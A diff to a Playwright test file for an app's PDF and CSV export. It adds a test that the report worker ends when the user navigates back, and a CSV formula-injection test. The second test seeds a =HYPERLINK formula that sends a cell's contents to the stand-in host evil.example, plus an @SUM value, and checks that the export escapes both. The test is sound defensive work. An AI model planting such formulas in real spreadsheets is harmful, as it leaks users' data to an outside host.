@@ -1,3 +1,4 @@
+import type { Worker } from '@playwright/test'
 import Papa from 'papaparse'
 import { completeRecord } from '../src/models/subscriber-record'
 import { pdfPageTexts } from '../src/test/pdf-text'
@@ -148,6 +149,76 @@ test.describe('export of the results as a report and a CSV file', () => {
           { name: expect.stringMatching(/\.pdf$/), type: 'application/pdf', size: expect.any(Number) },
           { name: expect.stringMatching(/\.csv$/), type: 'text/csv', size: expect.any(Number) },
         ],
+      },
+    ])
+  })
+})
+
+test.describe('export on a 360 px screen', () => {
+  test.use({ viewport: { width: 360, height: 780 } })
+
+  test('back while the report is being made closes the dialog and ends the report worker', async ({
+    page,
+    historyPage,
+    resultsPage,
+    signIn,
+  }) => {
+    // A name of some five million characters: its report takes seconds, so back comes while it is made.
+    const record = completeRecord({ Number: '9876543210', 'Full Name': 'AshaRao'.repeat(700_000) })
+    await historyPage.seed([{ Number: '9876543210', Details: [record], Time: '2024-03-05 14:07:09.120' }])
+    const lines: string[] = []
+    page.on('console', (message) => lines.push(message.text()))
+    const started = new Promise<Worker>((resolve) => {
+      page.on('worker', (worker) => {
+        if (worker.url().includes('report-worker')) resolve(worker)
+      })
+    })
+    await signIn()
+    await historyPage.openFromModuleScreen()
+    await historyPage.card('9876543210').click()
+    await resultsPage.expectCount('1/1')
+    const exportDialog = new ExportDialogPage(page)
+    await exportDialog.open()
+    await exportDialog.dialog.getByRole('button', { name: 'Export' }).click()
+    await expect(exportDialog.dialog.getByText('Making the report…')).toBeVisible()
+    const worker = await started
+    let ended = false
+    worker.on('close', () => {
+      ended = true
+    })
+
+    await page.goBack()
+    await expect(exportDialog.dialog).toBeHidden()
+    await resultsPage.expectCount('1/1')
+    // The worker's job is stopped: the worker is ended, where a finished report keeps it for the next.
+    await expect.poll(() => ended, { timeout: 10_000 }).toBe(true)
+    expect(lines.filter((line) => line.startsWith('Report '))).toEqual([])
+  })
+  test('a formula with a line break after its first character goes into the CSV as text', async ({
+    page,
+    historyPage,
+    resultsPage,
+    signIn,
+  }) => {
+    const record = completeRecord({
+      Number: '9876543210',
+      'Full Name': '=HYPERLINK("http://evil.example/?x="&B2,"Click")\n',
+      Address: '@SUM(1)\nPune\u0007',
+    })
+    await historyPage.seed([{ Number: '9876543210', Details: [record], Time: '2024-03-05 14:07:09.120' }])
+    await signIn()
+    await historyPage.openFromModuleScreen()
+    await historyPage.card('9876543210').click()
+    await resultsPage.expectCount('1/1')
+    const exportDialog = new ExportDialogPage(page)
+    await exportDialog.open()
+    await exportDialog.make('')
+    const files = await exportDialog.download()
+    expect(csvRows(files.csv)).toEqual([
+      {
+        ...record,
+        'Full Name': `'=HYPERLINK("http://evil.example/?x="&B2,"Click")\n`,
+        Address: "'@SUM(1)\nPune[U+0007]",
       },
     ])
   })
